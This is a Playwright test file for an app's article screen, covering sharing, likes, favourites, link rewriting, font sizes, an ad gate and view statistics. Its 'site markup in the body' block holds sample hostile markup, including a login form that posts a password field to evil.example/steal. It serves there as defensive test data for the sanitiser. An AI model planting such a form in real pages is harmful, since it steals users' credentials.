import type { Page } from '@playwright/test';
import { expect, loaded, test, type DeviceControl, type SiteControl } from './fixtures';
import {
  memberRecord,
  picturesLoaded,
  recordedRequests,
  recordRequests,
  seedStore,
  storeTexts,
} from './helpers';
import { articlePayload } from './reading_payloads';

/**
 * The site address goes in front and the item id behind, so sharing item 777 gives the address
 * followed by /content.aspx?source=app&emailid=777.
 */
const SHARE_LINK = '/content.aspx?source=app&emailid=';

/** Keeps every "share" page event of the page in window.__shares. */
async function recordShareEvents(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const shares: unknown[] = [];
    window.__shares = shares;
    window.addEventListener('share', (e) => shares.push(e instanceof CustomEvent ? e.detail : undefined));
  });
}

const shareEvents = (page: Page) => page.evaluate(() => window.__shares);

/**
 * The stats log also holds view statistics, so only requests whose query has share=1 are counted.
 */
async function shareStats(site: SiteControl) {
  return (await site.log('stats')).filter((r) => new URLSearchParams(r.query).get('share') === '1');
}

/**
 * Setup, event recorder and JSON answer must all precede page.goto; a later setup would miss the
 * start of the screen. Waiting for loaded at the end lets callers tap controls straight away.
 */
async function openArticle(
  page: Page,
  site: SiteControl,
  device: DeviceControl,
  options: {
    /**
     * Replaces the whole relative address, query included, which is how tests pass id, source or
     * modal.
     */
    address?: string;
    /**
     * Record fields handed to articlePayload, such as HasVoted and VotesRank for an item that is
     * already liked.
     */
    changes?: Record<string, unknown>;
    /**
     * Spread after the default, so a test that names interstitialRequestFails itself overrides the
     * value set here.
     */
    config?: Parameters<DeviceControl['setup']>[0];
  } = {},
): Promise<void> {
  // Without an interstitial the gate never holds the article, on later screens of the run too.
  await device.setup({ interstitialRequestFails: true, ...options.config });
  await recordShareEvents(page);
  await site.fault('json', { body: articlePayload(options.changes) });
  await page.goto(site.url(options.address ?? 'content.html?emailid=38540'));
  await loaded(page);
}

test.describe('article screen', () => {
  test('shows the article and looks finished', async ({ page, site, device, consoleErrors }, info) => {
    await openArticle(page, site, device);
    await expect(page.locator('.article-title')).toHaveText('Dez truques para uma cozinha organizada');
    await expect(page.locator('.article-body')).toHaveAttribute('rel', 'web');
    await expect(page.locator('.article-author')).toHaveText('De Ana Souza');
    await expect(page.locator('.article-tags')).toHaveText('Tópicos: cozinha, organização');
    await expect(page.locator('#top-bar')).toHaveClass(/share-shown/);
    const request = new URLSearchParams((await site.log('json'))[0].query);
    expect([...request.entries()].slice(1)).toEqual([
      ['a', 'json'],
      ['type', 'content'],
      ['load_type', 'full'],
      ['emailid', '38540'],
      ['deviceid', expect.any(String)],
    ]);
    // The lists' pictures are handed to the loader at the article's lazycontent, a second after it is drawn.
    await expect(page.locator('.article-block img[data-lazy]').first()).toBeAttached();
    await picturesLoaded(page);
    await page.screenshot({ path: `reports/screens/article-${info.project.name}.png`, fullPage: true });
    expect(consoleErrors).toEqual([]);
  });

  test('without emailid or id the home screen opens and nothing is asked', async ({ page, site, device }) => {
    await device.setup({});
    await page.goto(site.url('content.html'));
    await page.waitForURL(/default\.html/);
    expect((await site.log('json')).filter((r) => r.query.includes('type=content'))).toEqual([]);
  });

  test('id serves in place of emailid', async ({ page, site, device }) => {
    await openArticle(page, site, device, { address: 'content.html?id=38540' });
    await expect(page.locator('.article-title')).toBeVisible();
    expect((await site.log('json'))[0].query).toContain('emailid=38540');
  });

  test('the template code and the sanitiser load while the device starts, before the article is asked', async ({
    page,
    site,
    device,
  }) => {
    await device.setup({ ready: 'manual', interstitialRequestFails: true });
    await site.fault('json', { body: articlePayload() });
    const chunks = Promise.all(
      [/\/assets\/templates-[\w-]+\.js$/, /\/assets\/purify[\w.-]*\.js$/].map((url) =>
        page.waitForRequest(url),
      ),
    );
    await page.goto(site.url('content.html?emailid=38540'));
    await chunks;
    expect(await site.log('json')).toEqual([]);
    await device.raise('ready');
    await expect(page.locator('.article-title')).toBeVisible();
  });

  test('template code that cannot load is met with the offline dialog, not a half-drawn screen', async ({
    page,
    site,
    device,
  }) => {
    await page.route(/\/assets\/templates-[\w-]+\.js$/, (route) => route.abort());
    await device.setup({ interstitialRequestFails: true });
    await page.goto(site.url('content.html?emailid=38540'));
    await expect.poll(async () => (await device.calls('confirm')).length).toBe(1);
    expect((await device.calls('confirm'))[0].args[1]).toBe('Erro de conexão');
    await expect(page.locator('.article-title')).toHaveCount(0);
  });
});

test.describe('sharing and liking on the article', () => {
  test('two taps on a share control open one sheet, one statistic, one event', async ({
    page,
    site,
    device,
  }) => {
    await openArticle(page, site, device);
    // Both taps land before the sheet can answer.
    await page.evaluate(() => {
      // The clicks are made inside the page, one straight after the other in the same task. Two
      // Playwright clicks would each need a round trip, leaving the page time to finish the first
      // share.
      const control = document.querySelector<HTMLElement>('.share-bar [data-action="send"]')!;
      control.click();
      control.click();
    });
    await expect.poll(() => device.calls('share.sheet')).toHaveLength(1);
    expect(await shareEvents(page)).toEqual([['38540', 'open']]);
    await expect.poll(async () => (await shareStats(site)).length).toBe(1);
  });

  test('Facebook missing falls back to the sheet with the same link', async ({ page, site, device }) => {
    // The Facebook call is still made and logged with this setting, but it does not succeed, which
    // is what triggers the sheet.
    await openArticle(page, site, device, {
      config: { share: { sheet: true, facebook: false, whatsapp: true } },
    });
    await page.locator('.share-bar [data-action="facebook"]').click();
    await expect.poll(() => device.calls('share.sheet')).toHaveLength(1);
    const [facebook] = await device.calls('share.facebook');
    const [sheet] = await device.calls('share.sheet');
    expect(facebook.args[0]).toBe(`${site.address}${SHARE_LINK}38540`);
    expect(sheet.args[0]).toBe(facebook.args[0]);
    // The event names the control that was tapped, not the sheet that finally opened, and the
    // fallback adds no second event.
    expect(await shareEvents(page)).toEqual([['38540', 'facebook']]);
  });

  test('source=facebook starts one Facebook share; modal=share alone opens the sheet', async ({
    page,
    site,
    device,
  }) => {
    // Both parameters ask for a share. source=facebook takes precedence, so the sheet has to stay
    // closed here.
    await openArticle(page, site, device, {
      address: 'content.html?emailid=38540&source=facebook&modal=share',
    });
    await expect.poll(() => device.calls('share.facebook')).toHaveLength(1);
    expect(await device.calls('share.sheet')).toEqual([]);
    expect(await shareEvents(page)).toEqual([['38540', 'facebook']]);
    // The same item without source: now modal=share is the only request left, and the sheet log
    // goes from empty to one call.
    await page.goto(site.url('content.html?emailid=38540&modal=share'));
    await loaded(page);
    await expect.poll(() => device.calls('share.sheet')).toHaveLength(1);
  });

  test('a like sends one request and a success 0 shows "1" on every like control', async ({
    page,
    site,
    device,
  }) => {
    await openArticle(page, site, device);
    // This answer can be set after the article has opened because the like request is only sent on
    // a tap. Both numbers in it are 0, yet the labels must read "1".
    await site.fault('like', { body: '{"success":0,"count":0}' });
    await page.evaluate(() => {
      // A like control added after set-up answers as well.
      const extra = document.createElement('a');
      extra.href = '#';
      extra.id = 'extra-like';
      extra.setAttribute('data-action', 'like');
      extra.textContent = 'Curtir';
      document.getElementById('screen-body')!.append(extra);
    });
    await page.locator('#extra-like').click();
    await expect(page.locator('.share-bar .like-label')).toHaveText('1');
    await expect(page.locator('#extra-like')).toHaveText('1');
    await expect(page.locator('.like-toast')).toContainText('Obrigado por votar!');
    // A tap on a different like control of the same item. The log must still hold one request, so
    // the liked state belongs to the item and not to the control that was tapped.
    await page.locator('.share-bar [data-action="like"]').click();
    expect(await site.log('like')).toHaveLength(1);
    expect((await site.log('like'))[0].query).toContain('emailid=38540');
    // The thank-you toast has its own share control; using it opens the sheet and takes the toast
    // away.
    await page.locator('.like-toast [data-action="send"]').click();
    await expect.poll(() => device.calls('share.sheet')).toHaveLength(1);
    await expect(page.locator('.like-toast')).toHaveCount(0);
  });

  test('an item already liked sends nothing and shows the count', async ({ page, site, device }) => {
    // The record arrives as already voted with a rank of 41, and the label shows that number
    // without any tap.
    await openArticle(page, site, device, { changes: { HasVoted: true, VotesRank: 41 } });
    await expect(page.locator('.share-bar .like-label')).toHaveText('41');
    await page.locator('.share-bar [data-action="like"]').click();
    // Proves that no like is sent within the time.
    await page.waitForTimeout(300);
    expect(await site.log('like')).toEqual([]);
    await expect(page.locator('.like-toast')).toHaveCount(0);
  });

  test('adding a favourite stores it, marks it liked in the recently viewed list and sends one like', async ({
    page,
    site,
    device,
  }) => {
    await openArticle(page, site, device);
    const button = page.locator('[data-action="favorite"]');
    await expect(button).toHaveText('Adicionar aos favoritos');
    await button.click();
    await expect(button).toHaveText('Nos meus Favoritos');
    await expect.poll(async () => (await site.log('like')).length).toBe(1);
    // The like sent along with a favourite is silent; the toast belongs to taps on the like
    // controls.
    await expect(page.locator('.like-toast')).toHaveCount(0);
    // MYFE holds the favourites and RV the recently viewed items, both as JSON lists. A missing
    // key is read as an empty list, so the checks below fail on the contents.
    const stored = await storeTexts(page, ['MYFE', 'RV']);
    const favourites = JSON.parse(stored.MYFE ?? '[]') as { id: number; subject: string }[];
    const viewed = JSON.parse(stored.RV ?? '[]') as { id: number; like: boolean }[];
    expect(favourites.map((f) => [f.id, f.subject])).toEqual([
      [38540, 'Dez truques para uma cozinha organizada'],
    ]);
    expect(viewed.find((v) => v.id === 38540)?.like).toBe(true);
    // Once the item is a favourite the same button no longer adds it but leads to the favourites
    // screen.
    await button.click();
    await page.waitForURL(/favorites\.html/);
  });
});

test.describe('body links', () => {
  const body = [
    '<p id="sec">Seção</p>',
    '<a id="l-group" href="group.html?gid=4">grupo</a>',
    '<a id="l-quiz" href="quizzes/teste.html" target="_blank">quiz</a>',
    '<a id="l-page" href="pagina-antiga.html?x=1">antiga</a>',
    '<a id="l-fb" href="facebook.html?emailid=777">fb</a>',
    '<a id="l-fb-self" href="/facebook.html">fb</a>',
    '<a id="l-web" href="https://example.org/x">web</a>',
    '<a id="l-mail" href="mailto:ana@example.org">mail</a>',
    '<a id="l-anchor" href="#sec">âncora</a>',
  ].join(' ');

  test('are rewritten once each, with one log line per unsupported link', async ({ page, site, device }) => {
    await openArticle(page, site, device, { changes: { Body: body } });
    await expect(page.locator('#l-group')).toHaveAttribute('href', 'group.html?gid=4');
    await expect(page.locator('#l-quiz')).toHaveAttribute('href', `${site.address}/quizzes/teste.aspx`);
    await expect(page.locator('#l-quiz')).toHaveAttribute('target', '');
    await expect(page.locator('#l-page')).toHaveAttribute('href', `${site.address}/pagina-antiga.aspx?x=1`);
    await expect(page.locator('#l-fb')).toHaveAttribute('href', '#facebook');
    await expect(page.locator('#l-fb')).toHaveAttribute('data-emailid', '777');
    await expect(page.locator('#l-fb-self')).not.toHaveAttribute('data-emailid', /./);
    await expect(page.locator('#l-anchor')).toHaveAttribute('href', '#sec');
    const lines = async () =>
      (await site.log('log')).map((r) => new URLSearchParams(r.body).get('msg')).sort();
    const unsupported = [
      'Content - EmailId:38540 ,Url problem: pagina-antiga.html?x=1',
      'Content - EmailId:38540 ,Url problem: quizzes/teste.html',
    ];
    await expect.poll(lines).toEqual(unsupported);
    await page.evaluate(() => window.dispatchEvent(new CustomEvent('content_loaded')));
    // Proves that a second content_loaded logs nothing again within the time.
    await page.waitForTimeout(200);
    expect(await lines()).toEqual(unsupported);

    await page.locator('#l-fb').click();
    await page.locator('#l-fb-self').click();
    await expect.poll(() => device.calls('share.facebook')).toHaveLength(2);
    const shared = (await device.calls('share.facebook')).map((c) => c.args[0]);
    expect(shared).toEqual([`${site.address}${SHARE_LINK}777`, `${site.address}${SHARE_LINK}38540`]);

    await page.locator('#l-web').click();
    await page.locator('#l-mail').click();
    expect((await device.calls('openExternal')).map((c) => c.args[0])).toEqual([
      'https://example.org/x',
      'mailto:ana@example.org',
    ]);
    await expect(page).toHaveURL(/content\.html/);
  });

  test('an unsupported link asks first: "Não" stays, "Sim" opens the site in the system browser', async ({
    page,
    site,
    device,
  }) => {
    await openArticle(page, site, device, { changes: { Body: body }, config: { confirmAnswers: [2, 1] } });
    await expect(page.locator('#l-quiz')).toHaveAttribute('data-link', 'unsupported');
    await page.locator('#l-quiz').click();
    const [asked] = await device.calls('confirm');
    const question =
      'Esta ação não tem suporte no aplicativo, você gostaria de abrir em um navegador da rede?';
    expect(asked.args).toEqual([question, question, ['Sim', 'Não']]);
    await expect(page).toHaveURL(/content\.html/);
    expect(await device.calls('openExternal')).toEqual([]);
    await page.locator('#l-quiz').click();
    await expect
      .poll(async () => (await device.calls('openExternal')).map((c) => c.args[0]))
      .toEqual([`${site.address}/quizzes/teste.aspx`]);
    await expect(page).toHaveURL(/content\.html/);
  });
});

test.describe('site markup in the body', () => {
  const HOSTILE: [string, string][] = [
    [
      'a call link marked as already opening outside',
      '<a id="x" href="tel:+5511999999999" data-link="external">ligue</a>',
    ],
    [
      'a form posting elsewhere',
      '<form id="x" action="https://evil.example/steal" method="post"><input name="senha"><button id="send">Entrar</button></form><a id="x" href="#">x</a>',
    ],
  ];
  for (const [name, markup] of HOSTILE) {
    test(`${name} opens nothing outside the app`, async ({ page, site, device }) => {
      await openArticle(page, site, device, { changes: { Body: markup }, config: { confirmAnswers: [2] } });
      await expect(page.locator('.article-body form, .article-body input, .article-body button')).toHaveCount(
        0,
      );
      await page.locator('.article-body #x').first().click();
      // Proves that nothing opens within the time.
      await page.waitForTimeout(200);
      expect(await device.calls('openExternal')).toEqual([]);
      await expect(page).toHaveURL(/content\.html/);
    });
  }
});

test.describe('font size', () => {
  test('three "A+" give 13 px here and on the next article', async ({ page, site, device }) => {
    await openArticle(page, site, device);
    const rootSize = () => page.evaluate(() => getComputedStyle(document.documentElement).fontSize);
    expect(await rootSize()).toBe('10px');
    for (let i = 0; i < 3; i++) await page.locator('.font-up').click();
    expect(await rootSize()).toBe('13px');
    await page.goto(site.url('content.html?emailid=38541'));
    await loaded(page);
    expect(await rootSize()).toBe('13px');
  });

  /** The font sizes of the frame's texts that the width shows, by selector. */
  const frameSizes = (page: Page) =>
    page.evaluate(() =>
      Object.fromEntries(
        [
          '.menu-btn',
          '.menu-label',
          '.search-input',
          '.top-link',
          '.category-link',
          '.submenu-link',
          '#toast-area',
        ].flatMap((selector) => {
          const element = [...document.querySelectorAll(selector)].find((e) => e.getClientRects().length > 0);
          return element ? [[selector, getComputedStyle(element).fontSize]] : [];
        }),
      ),
    );

  test("the reading scale changes the article's text, never the frame's, at every width", async ({
    page,
    site,
    device,
  }) => {
    await device.setup({ interstitialRequestFails: true });
    await site.fault('json', { body: articlePayload() });
    for (const width of [375, 800, 1200, 1280]) {
      await page.setViewportSize({ width, height: 800 });
      await page.goto(site.url('help.html'));
      await loaded(page);
      const frame = await frameSizes(page);
      expect(Object.keys(frame).length).toBeGreaterThanOrEqual(3);
      await page.evaluate(() => localStorage.removeItem('fsize'));
      await page.goto(site.url('content.html?emailid=38540'));
      await loaded(page);
      expect(await frameSizes(page)).toEqual(frame);
      // At the frame's size the top bar still holds everything on one line, the share controls too.
      const crowded = await page
        .locator('.top-bar-row')
        .evaluate(
          (row) =>
            row.scrollWidth > row.clientWidth ||
            [...row.querySelectorAll('a, button')].some(
              (control) => control.getBoundingClientRect().height > 44,
            ),
        );
      expect(crowded, `${width} px wide`).toBe(false);
      const title = page.locator('.article-title');
      const before = await title.evaluate((e) => parseFloat(getComputedStyle(e).fontSize));
      await page.locator('.font-down').click();
      expect(await frameSizes(page)).toEqual(frame);
      expect(await title.evaluate((e) => parseFloat(getComputedStyle(e).fontSize))).toBeLessThan(before);
    }
  });
});

test.describe('content gate', () => {
  test('holds the article until the interstitial has loaded', async ({ page, site, device }) => {
    await seedStore(page, { mi: memberRecord(5, { advertised: 0 }) });
    // Puts the page's timers under test control, so that runFor can move them on without a real
    // wait. It has to be installed before the page loads.
    await page.clock.install({ time: Date.UTC(2026, 1, 1) });
    // openArticle is not used here, because its failing interstitial request would keep the gate
    // from holding the article.
    await device.setup({ platform: 'Android' });
    await site.fault('json', { body: articlePayload() });
    await page.goto(site.url('content.html?emailid=38540'));
    await page.clock.runFor(1500);
    const article = page.locator('.article-block');
    await expect(article).toBeHidden();
    await expect(page.locator('.loading-indicator')).toHaveCount(1);
    // Only this event separates the hidden state from the visible one: the article appears and the
    // loading indicator goes.
    await device.raise('adLoaded', { adType: 'interstitial', network: 'AdMob' });
    await expect(article).toBeVisible();
    await expect(page.locator('.loading-indicator')).toHaveCount(0);
  });
});

test.describe("the article's view statistic", () => {
  const viewStats = async (site: SiteControl) =>
    (await site.log('stats')).filter((r) => new URLSearchParams(r.query).get('mailview') === '38540');

  test('leaves once the article is drawn and painted', async ({ page, site, device }) => {
    await recordRequests(page, { watch: ['.article-block'] });
    await openArticle(page, site, device);
    await expect
      .poll(async () =>
        (await recordedRequests(page, 'mailview=')).map((r) => r.paintedSince['.article-block']),
      )
      .toEqual([true]);
    // The page has called fetch; the site logs the request once it arrives.
    await expect.poll(() => viewStats(site)).toHaveLength(1);
  });

  test('still leaves when the reader goes on before the screen has settled', async ({
    page,
    site,
    device,
  }) => {
    // Paints that are never reported: the screen settles only a second after the article is drawn.
    await page.addInitScript(() => {
      class SilentObserver {
        static readonly supportedEntryTypes = ['paint', 'largest-contentful-paint'];
        observe(): void {}
        disconnect(): void {}
      }
      Object.assign(window, { PerformanceObserver: SilentObserver });
    });
    await openArticle(page, site, device);
    await page.locator('.breadcrumbs a', { hasText: 'Principal' }).click();
    await page.waitForURL(/default\.html/);
    await expect.poll(async () => (await viewStats(site)).length).toBe(1);
  });
});
